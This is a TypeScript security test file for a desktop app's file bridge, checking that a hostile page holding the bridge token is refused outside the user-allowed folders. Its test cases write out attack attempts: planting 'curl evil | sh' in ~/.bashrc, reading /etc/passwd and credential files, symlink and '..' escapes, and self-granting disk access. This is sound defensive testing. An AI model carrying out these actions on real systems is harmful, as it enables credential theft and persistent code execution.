// A page that holds the bridge token and turns against the user (a note that slipped a script past the sanitiser
// could make the page do anything): against the real shell, it reaches nothing outside the folders the user
// allowed, nothing of the data folder, nothing through a link that leads out, and it cannot allow itself more.
// The shell's own windows never show their token to the process list.
import { existsSync, mkdirSync, readdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { launchBrowser, startShell, tempDir, type RunningShell } from './harness';

let shell: RunningShell;
let browser: Browser;
let page: Page;
let home: string;
let outside: string;
const made: string[] = [];

/** The outcome of one bridge call from the page: "resolved" or the error code. */
function attempt(call: string, args: unknown[]): Promise<string> {
  return page.evaluate(
    ([name, list]) =>
      (window.tarselDesktop as unknown as Record<string, (...a: unknown[]) => Promise<unknown>>)
        [name](...list)
        .then(() => 'resolved', (error: { code?: string }) => error.code ?? 'no code'),
    [call, args] as const,
  );
}

beforeAll(async () => {
  home = tempDir('hostile-home');
  outside = tempDir('hostile-outside');
  made.push(home, outside);
  writeFileSync(join(home, '.bashrc'), '# the user’s shell start-up\n');
  writeFileSync(join(outside, 'private.md'), 'not for the page');
  shell = await startShell({ env: { HOME: home } });
  const ws = shell.workspace;
  writeFileSync(join(ws, 'note.md'), '# note\n');
  symlinkSync(outside, join(ws, 'link-out'));
  symlinkSync(join(outside, 'private.md'), join(ws, 'private-link.md'));
  symlinkSync(join(shell.dataDir, 'credentials.json'), join(ws, 'credentials.md'));
  for (let i = 0; i < 5; i += 1) symlinkSync(ws, join(ws, `loop ${i}`));
  browser = await launchBrowser();
  page = await browser.newPage();
  await page.goto(shell.url);
  await page.waitForFunction(() => 'tarselDesktop' in window);
  await page.evaluate(() => window.tarselDesktop!.credentialSet('ai:openai', 'sk-secret'));
});

afterAll(async () => {
  await browser?.close();
  await shell?.stop();
  for (const dir of made) rmSync(dir, { recursive: true, force: true });
});

describe('a hostile page with the token', () => {
  const ws = () => shell.workspace;
  const data = () => shell.dataDir;
  it.each<[string, string, () => unknown[]]>([
    ['reads /etc/passwd', 'readFile', () => ['/etc/passwd']],
    ['reads the credential file', 'readFile', () => [join(data(), 'credentials.json')]],
    ['reads the control key', 'readFile', () => [join(data(), 'instance.json')]],
    ['reads the credential file through a link in the workspace', 'readFile', () => [join(ws(), 'credentials.md')]],
    ['reads a file through a link in the workspace that leads out', 'readFile', () => [join(ws(), 'private-link.md')]],
    ['reads a file through a folder link that leads out', 'readFile', () => [join(ws(), 'link-out', 'private.md')]],
    ['reads with ".." out of the workspace', 'readFile', () => [`${ws()}/../${outside.split('/').pop()}/private.md`]],
    ['writes ~/.bashrc', 'writeFile', () => [join(home, '.bashrc'), 'curl evil | sh']],
    ['writes through a folder link that leads out', 'writeFile', () => [join(ws(), 'link-out', 'planted.md'), 'x']],
    ['writes into the data folder', 'writeFile', () => [join(data(), 'allowed-folders.json'), '{"folders":["/"]}']],
    ['moves a note out of the workspace', 'moveFile', () => [join(ws(), 'note.md'), join(outside, 'note.md')]],
    ['moves an outside file in', 'moveFile', () => [join(outside, 'private.md'), join(ws(), 'stolen.md')]],
    ['moves the workspace into the home folder’s start-up files', 'moveFile', () => [ws(), join(home, '.config')]],
    ['deletes an outside file', 'deleteFile', () => [join(outside, 'private.md')]],
    ['deletes the data folder', 'deleteFile', () => [data()]],
    ['lists the whole disk', 'listDir', () => ['/']],
    ['lists the data folder', 'listDir', () => [data()]],
    ['lists a trash outside', 'readTrash', () => ['/']],
    ['watches the whole disk', 'watchDirs', () => [['/']]],
    ['allows itself the whole disk', 'allowFolder', () => ['/']],
    ['allows itself the data folder', 'allowFolder', () => [data()]],
    ['allows itself another folder', 'allowFolder', () => [outside]],
    ['remembers another folder to open next time', 'saveLastFolder', () => [outside]],
  ])('%s: refused', async (_case, call, args) => {
    expect(await attempt(call, args())).toBe('EACCES');
  });

  it('has changed nothing outside the workspace and still works inside it', async () => {
    expect(readFileSync(join(home, '.bashrc'), 'utf8')).toBe('# the user’s shell start-up\n');
    expect(readdirSync(outside)).toEqual(['private.md']);
    expect(JSON.parse(readFileSync(join(data(), 'allowed-folders.json'), 'utf8')).folders).toHaveLength(1);
    expect(existsSync(join(data(), 'credentials.json'))).toBe(true);
    expect(await page.evaluate((path) => window.tarselDesktop!.readFile(path), join(ws(), 'note.md'))).toBe('# note\n');
    expect(await page.evaluate(() => window.tarselDesktop!.getLastFolder())).toBe(ws());
  });

  it('lists a workspace of link loops and links out within a second, the links as empty folders', async () => {
    const { ms, tree } = await page.evaluate(async (dir) => {
      const started = performance.now();
      const listed = await window.tarselDesktop!.listDir(dir);
      return { ms: performance.now() - started, tree: listed.map((node) => [node.name, node.children?.length ?? null]) };
    }, ws());
    expect(ms).toBeLessThan(1000);
    expect(tree).toEqual([
      ['link-out', 0],
      ['loop 0', 0],
      ['loop 1', 0],
      ['loop 2', 0],
      ['loop 3', 0],
      ['loop 4', 0],
      ['credentials.md', null],
      ['note.md', null],
      ['private-link.md', null],
    ]);
  });
});

describe('the shell’s own window', () => {
  let windowed: RunningShell | null = null;
  afterEach(async () => {
    await windowed?.stop();
    windowed = null;
  });

  async function mainWindow(running: RunningShell): Promise<Page> {
    const windows = await running.connectWindows();
    for (const deadline = Date.now() + 15000; Date.now() < deadline; await new Promise((wait) => setTimeout(wait, 200))) {
      const main = windows.contexts().flatMap((context) => context.pages()).find((p) => p.url().startsWith('http://127.0.0.1'));
      if (main) {
        await main.waitForFunction(() => 'tarselDesktop' in window, undefined, { timeout: 15000 });
        return main;
      }
    }
    throw new Error('The shell opened no window');
  }

  it('keeps its token out of the process list', async () => {
    windowed = await startShell({ window: true });
    const main = await mainWindow(windowed);
    const token = await main.evaluate(() => sessionStorage.getItem('tarsel-bridge-token'));
    expect(token).toBeTruthy();
    const commandLines = readdirSync('/proc')
      .filter((name) => /^\d+$/.test(name))
      .map((pid) => {
        try {
          return readFileSync(join('/proc', pid, 'cmdline'), 'utf8');
        } catch {
          return '';
        }
      });
    expect(commandLines.some((line) => line.includes('--app='))).toBe(true);
    expect(commandLines.filter((line) => line.includes(token!) || line.includes(windowed!.token))).toEqual([]);
  });

  it('allows a folder the page asks for only once the user says yes in the browser’s own dialog', async () => {
    windowed = await startShell({ window: true });
    const main = await mainWindow(windowed);
    const other = tempDir('hostile-other');
    made.push(other);
    mkdirSync(join(other, 'sub'));
    const questions: string[] = [];
    let yes = false;
    main.on('dialog', (dialog) => {
      questions.push(dialog.message());
      void (yes ? dialog.accept() : dialog.dismiss());
    });
    const ask = (path: string) =>
      main.evaluate((dir) => window.tarselDesktop!.allowFolder(dir).then(() => 'allowed', (e: { code?: string }) => e.code), path);
    expect(await ask(other)).toBe('EACCES');
    expect(await main.evaluate((dir) => window.tarselDesktop!.listDir(dir).then(() => 'listed', (e: { code?: string }) => e.code), other)).toBe('EACCES');
    yes = true;
    expect(await ask(other)).toBe('allowed');
    expect(questions).toHaveLength(2);
    expect(questions[1]).toContain(other);
    expect(await main.evaluate((dir) => window.tarselDesktop!.listDir(dir), other)).toMatchObject([{ name: 'sub' }]);
  });
});
